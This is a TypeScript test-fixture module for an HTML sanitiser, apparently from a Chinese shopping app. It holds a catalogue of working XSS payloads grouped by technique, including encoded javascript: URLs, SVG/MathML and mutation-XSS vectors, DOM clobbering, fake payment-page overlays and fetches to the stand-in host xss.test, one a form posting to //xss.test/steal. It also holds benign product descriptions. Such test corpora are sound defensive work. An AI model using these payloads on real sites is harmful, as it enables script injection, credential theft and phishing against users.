// Our own corpus of hostile rich text, one entry per trick, grouped by family. Every payload that runs
// calls a trapped function (alert, confirm, prompt, print, fetch) or goes somewhere under xss.test; every
// address that must not load points there too.

export interface XssCase {
  /**
   * Several entries share one value, so it groups cases without identifying one; telling two cases
   * apart also takes the markup. The event attribute family, for instance, holds 26 entries: 20
   * built from EVENTS and 6 written out by hand. The type is a plain string, so a misspelled value
   * compiles and quietly starts a group of its own. Copy the spelling of a neighbouring entry,
   * capitals included: SVG and MathML are separate groups, and so are script, which holds script
   * elements, and script URL, which holds addresses that run code or carry a document.
   */
  family: string
  html: string
  /** Harmless when set as it is (the tag is dropped, or its content is only text): a test of the sanitiser's own parse, left out of the control. */
  inert?: true
}

/**
 * Each name becomes one entry in cases, which writes it twice: on a focusable div and on an image
 * whose address is x. It is spliced in whole as the attribute name, so it must include the on
 * prefix. With onerror the unsanitised markup carries two handler attributes, which exposureOf
 * counts as 2 in onAttributes, and the image's handler runs when x fails to load as a picture.
 * Names such as onpageshow or onbegin belong to the window or to SVG animation, so on these
 * elements the attribute count, not a recorded call, shows that one was left in.
 */
const EVENTS = [
  'onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onblur', 'onanimationstart', 'onanimationend',
  'ontransitionend', 'ontoggle', 'onpointerenter', 'onbeforetoggle', 'onscroll', 'onwheel', 'oninput',
  'onauxclick', 'onfocusin', 'onpageshow', 'onbegin', 'onsearch',
]

/**
 * The annotation matters for inert: without it, true would widen to boolean and the list would no
 * longer fit XssCase. Entries stand alone, so order carries no meaning beyond the grouping. Some
 * depend on parsing twice. In the noscript case, a parser without scripting sees a paragraph whose
 * title merely contains text; one with scripting treats the content as raw text, ends it at the
 * closing tag inside that title and so creates the image with its handler. Overlay entries rely on
 * size and position instead of code: top -400px with a height of 2000px spans -400 to 1600 in its
 * containing block.
 */
const cases: XssCase[] = [
  // script and style
  { family: 'script', html: '<script>alert(1)</script><p>a</p>' },
  { family: 'script', html: '<SCRIPT SRC=//xss.test/x.js></SCRIPT>' },
  { family: 'script', html: '<script type="module">confirm(1)</script>' },
  { family: 'script', html: '<p>x<script\n>print()</script\n>y</p>' },
  { family: 'style', html: '<style>@import "//xss.test/a.css"; *{display:none!important}</style><p>x</p>' },
  { family: 'style', html: '<style>body{background:url(//xss.test/bg.png)}</style>' },
  { family: 'style', html: '<link rel="stylesheet" href="//xss.test/s.css">' },
  // every event attribute
  ...EVENTS.map((event) => ({
    family: 'event attribute',
    html: `<div tabindex="1" ${event}="alert(1)" style="animation:none;transition:color 1ms">x</div><img src="x" ${event}="alert(1)">`,
  })),
  { family: 'event attribute', html: '<details open ontoggle="alert(1)"><summary>x</summary>y</details>' },
  { family: 'event attribute', html: '<input autofocus onfocus="alert(1)">' },
  { family: 'event attribute', html: '<body onload="alert(1)"><p>x</p>', inert: true },
  { family: 'event attribute', html: '<video><source onerror="alert(1)"></video><audio src="x" onerror="alert(1)"></audio>' },
  { family: 'event attribute', html: '<img src="x" OnErRoR="alert(1)"><img src=x onerror=alert`1`>' },
  { family: 'event attribute', html: '<img src="x"/onerror="alert(1)">' },
  // script addresses in mixed case, with tabs, newlines, entities and NULs
  { family: 'script URL', html: '<a href="javascript:alert(1)">x</a>' },
  { family: 'script URL', html: '<a href="JaVaScRiPt:alert(1)">x</a>' },
  { family: 'script URL', html: '<a href="  javascript:alert(1)">x</a>' },
  { family: 'script URL', html: '<a href="java\tscript:alert(1)">x</a><a href="java\nscript:alert(1)">y</a>' },
  { family: 'script URL', html: '<a href="jav&#x09;ascript:alert(1)">x</a><a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">y</a>' },
  { family: 'script URL', html: '<a href="javascript&colon;alert(1)">x</a><a href="&#x6A;avascript:alert(1)">y</a>' },
  { family: 'script URL', html: '<a href="java\u0000script:alert(1)">x</a><a href="\u0001javascript:alert(1)">y</a>' },
  { family: 'script URL', html: '<a href="vbscript:msgbox(1)">x</a><a href="VBScript:alert(1)">y</a>' },
  { family: 'script URL', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>' },
  { family: 'script URL', html: '<a href="DaTa:text/html,<script>alert(1)</script>">x</a>' },
  { family: 'script URL', html: '<img src="javascript:alert(1)"><img src="data:text/html,<script>alert(1)</script>">' },
  { family: 'script URL', html: '<iframe src="javascript:alert(1)"></iframe><iframe src="data:text/html,<script>alert(1)</script>"></iframe>' },
  { family: 'script URL', html: '<object data="javascript:alert(1)"></object><embed src="data:text/html,<script>alert(1)</script>">' },
  { family: 'script URL', html: '<form><button formaction="javascript:alert(1)">提交</button></form>' },
  { family: 'script URL', html: '<form action="javascript:alert(1)"><input type="submit"></form>' },
  { family: 'script URL', html: '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>' },
  { family: 'script URL', html: '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>' },
  { family: 'script URL', html: '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">x</a>' },
  // SVG and MathML namespace confusion
  { family: 'SVG', html: '<svg onload="alert(1)"><circle r="1"/></svg>' },
  { family: 'SVG', html: '<svg><script>alert(1)</script></svg>' },
  { family: 'SVG', html: '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>' },
  { family: 'SVG', html: '<svg><set attributeName="onload" to="alert(1)"/></svg>' },
  { family: 'SVG', html: '<svg><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>' },
  { family: 'SVG', html: '<svg><style><img src="x" onerror="alert(1)"></style></svg>' },
  { family: 'SVG', html: '<svg><use href="data:image/svg+xml,<svg id=x xmlns=%22http://www.w3.org/2000/svg%22><image href=x onerror=alert(1) /></svg>#x"/></svg>' },
  { family: 'MathML', html: '<math><mtext><table><mglyph><style><img src="x" onerror="alert(1)"></style></mglyph></table></mtext></math>' },
  { family: 'MathML', html: '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>"></path></textarea></mtext></svg></mglyph></mi></math>' },
  { family: 'MathML', html: '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></a></style></mtext></svg></mglyph></h1></mtext></math>' },
  // mutation XSS: harmless as parsed, hostile once serialised and parsed again
  { family: 'mutation', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>' },
  { family: 'mutation', html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">' },
  { family: 'mutation', html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>' },
  { family: 'mutation', html: '<xmp><img src=x onerror=alert(1)></xmp><noembed><img src=x onerror=alert(1)></noembed>', inert: true },
  { family: 'mutation', html: '<listing>&lt;img src=x onerror=alert(1)&gt;</listing><textarea><img src=x onerror=alert(1)></textarea>', inert: true },
  { family: 'mutation', html: '<template><img src=x onerror=alert(1)></template><img src=x onerror=alert(1)>' },
  // srcdoc
  { family: 'srcdoc', html: '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>' },
  { family: 'srcdoc', html: '<iframe srcdoc="&lt;img src=x onerror=alert(1)&gt;"></iframe>' },
  // formaction
  { family: 'formaction', html: '<form action="//xss.test/steal"><input name="q" value="1"><button formaction="//xss.test/x">去</button><input type="image" src="x" formaction="javascript:alert(1)"></form>' },
  { family: 'formaction', html: '<button form="f" formaction="javascript:alert(1)">x</button><isindex action="javascript:alert(1)" type="image">' },
  // <base>
  { family: 'base', html: '<base href="//xss.test/"><img src="relative.png"><a href="page">x</a>' },
  { family: 'base', html: '<base target="_blank" href="javascript:alert(1)//">' },
  // <meta> refresh
  { family: 'meta', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { family: 'meta', html: '<meta http-equiv="refresh" content="0; url=//xss.test/">' },
  { family: 'meta', html: '<meta http-equiv="Content-Security-Policy" content="script-src \'none\'"><meta name="viewport" content="width=10">' },
  // DOM clobbering through id and name
  { family: 'clobbering', html: '<img id="app" name="getElementById" src="x.png"><form id="launch" name="cookie"><input name="body"></form>' },
  { family: 'clobbering', html: '<a id="alert" href="x">a</a><a id="alert" name="href" href="cid:x">b</a>' },
  { family: 'clobbering', html: '<form name="forms"><input name="attributes"><input id="parentNode"></form><embed name="location">' },
  // overlays over the whole app
  { family: 'overlay', html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#fa436a">假的支付页</div>' },
  { family: 'overlay', html: '<div style="position:absolute;top:-400px;left:0;width:375px;height:2000px;background:red"></div>' },
  { family: 'overlay', html: '<p style="transform:scale(20);background:red">x</p>' },
  { family: 'overlay', html: '<p>x</p><div style="margin-top:-2000px;height:4000px;background:red">x</div>' },
  { family: 'overlay', html: '<dialog open style="position:fixed;top:0">请输入支付密码</dialog>' },
  { family: 'overlay', html: '<div popover="manual" id="p" style="inset:0">x</div><div style="float:left;width:5000px;height:10px;margin-left:-2000px;background:red"></div>' },
  // CSS url()
  { family: 'CSS url()', html: '<div style="background:url(//xss.test/bg.png);color:red">x</div>' },
  { family: 'CSS url()', html: '<div style="background-image:URL(&quot;//xss.test/a.png&quot;)">x</div>' },
  { family: 'CSS url()', html: '<div style="list-style-image:url(//xss.test/l.png)"><li>x</li></div>' },
  { family: 'CSS url()', html: '<div style="background:image-set(&quot;//xss.test/b.png&quot; 1x)">x</div>' },
  { family: 'CSS url()', html: '<div style="background:u\\rl(//xss.test/c.png)">x</div>' },
  { family: 'CSS url()', html: '<div style="width:expression(alert(1));behavior:url(//xss.test/x.htc)">x</div>' },
]

/**
 * This is the same array as cases, not a copy, and it is built once when the module loads. The
 * readonly type stops push and index assignment at compile time only; fields of an entry, such as
 * html, remain assignable, and a change would show to all users of the same module instance. Work
 * on a filtered or mapped array instead. Entries without the inert flag leave it undefined, so a
 * test for falsiness selects them. An entry's index is not stable, since a name added to EVENTS
 * shifts everything after it.
 */
export const XSS_CORPUS: readonly XssCase[] = cases

/** Real descriptions as shops write them: pictures, tables, inline colours, lists. Sanitising keeps them whole. */
export const GOOD_DESCRIPTIONS: readonly string[] = [
  '<p><strong>赣南脐橙</strong></p><p>果园直发，<span style="color: rgb(204, 0, 0);">现摘现发</span>。</p><p><img src="/images/desc/strawberry-1.jpg" alt="赣南脐橙"></p>',
  '<table style="width: 100%; border-collapse: collapse;"><tbody><tr><th style="background-color: rgb(248, 248, 248);">规格</th><th>重量</th></tr><tr><td style="color: rgb(250, 67, 106); font-size: 16px;">大果</td><td>5kg</td></tr><tr><td>中果</td><td>3kg</td></tr></tbody></table>',
  '<h3 style="text-align: center;">产品参数</h3><ul><li>产地：江西赣州</li><li>储存：<em>阴凉干燥处</em></li></ul><ol><li>开箱</li><li>品尝</li></ol><p><img src="/images/desc/bag-1.jpg" width="300" height="200" style="border-radius: 8px;"></p>',
  '<p style="font-size: 18px; font-weight: bold; background-color: rgb(255, 244, 229); padding: 8px;">限时特惠</p><blockquote>好评如潮</blockquote><p><a href="https://shop.example.cn/help">售后说明</a><br>客服电话：400-000-0000</p>',
]
